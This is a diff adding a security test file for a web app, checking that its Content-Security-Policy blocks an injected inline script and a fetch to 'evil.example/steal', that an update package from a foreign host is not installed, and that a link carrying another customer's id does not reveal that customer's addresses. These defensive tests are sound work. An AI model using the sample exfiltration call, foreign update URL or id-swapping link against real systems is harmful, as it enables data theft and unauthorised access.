@@ -1,0 +1,63 @@
+// The built app against hostile surroundings: the Content-Security-Policy is in force (every journey
+// fails on a violation, support.ts), and an update package from a foreign host is never fetched.
+import { beforeEach, describe, expect, it } from 'vitest'
+import { isCspViolation, sandbox, signedInStorage, toast, useBrowser } from './support.ts'
+
+const { open, takeErrors } = useBrowser()
+
+beforeEach(() => sandbox.reset())
+
+describe('Content-Security-Policy', () => {
+  it('is in the built page and blocks inline scripts and foreign hosts', async () => {
+    const page = await open()
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    expect(policy).toContain("script-src 'self'")
+    expect(policy).toContain("object-src 'none'")
+    // What a server text would try if it got past the sanitiser: an inline script and a foreign connection.
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement('script')
+      script.textContent = 'window.__ran = 1'
+      document.body.append(script)
+      let fetched = 'sent'
+      try {
+        await fetch('https://evil.example/steal')
+      } catch {
+        fetched = 'blocked'
+      }
+      return { ran: (window as unknown as { __ran?: number }).__ran ?? null, fetched }
+    })
+    expect(outcome).toEqual({ ran: null, fetched: 'blocked' })
+    // Expected here, and told; every other journey must run without one.
+    await expect.poll(() => takeErrors().filter((text) => text.startsWith('[csp]')).length, { timeout: 3000 }).toBeGreaterThan(0)
+    await page.waitForTimeout(300)
+    expect(takeErrors().every(isCspViolation)).toBe(true)
+  })
+})
+
+describe('update package', () => {
+  it('is not fetched from a host other than the back end’s: 下载失败！', async () => {
+    await sandbox.call('POST', '/__sandbox/appVersion', { state: 2, filePath: 'https://evil.example/borvani-1.7.6.apk' })
+    const page = await open('', { standins: { platform: 'android' } })
+    await page.locator('.van-dialog').getByRole('button', { name: '确定' }).click()
+    await expect.poll(() => toast(page)).toBe('下载失败！')
+    expect(await page.evaluate(() => window.__standins!.calls.filter((call) => call.name === 'installPackage'))).toEqual([])
+  })
+})
+
+describe('a link with another customer’s id', () => {
+  it('lists the signed-in customer’s addresses, not those of the id in the link', async () => {
+    const page = await open('pages/address/address?source=0&userNewsId=8&userId=8', { storage: await signedInStorage(7) })
+    const rows = page.locator('[data-route="pages/address/address"] .address-item')
+    await expect.poll(() => rows.count()).toBe(1)
+    expect(await rows.first().textContent()).toContain('林晓')
+    expect(await page.locator('body').textContent()).not.toContain('王建国')
+    expect((await sandbox.requests('/api/customerAddr/queryNew')).map((request) => request.query.userId)).toEqual(['7'])
+  })
+
+  it('sends a guest to sign in and shows nobody’s addresses', async () => {
+    const page = await open('pages/address/address?source=0&userNewsId=8')
+    await expect.poll(() => page.url()).toContain('#/pages/public/login')
+    expect(await page.locator('body').textContent()).not.toContain('王建国')
+    expect(await sandbox.requests('/api/customerAddr/queryNew')).toEqual([])
+  })
+})
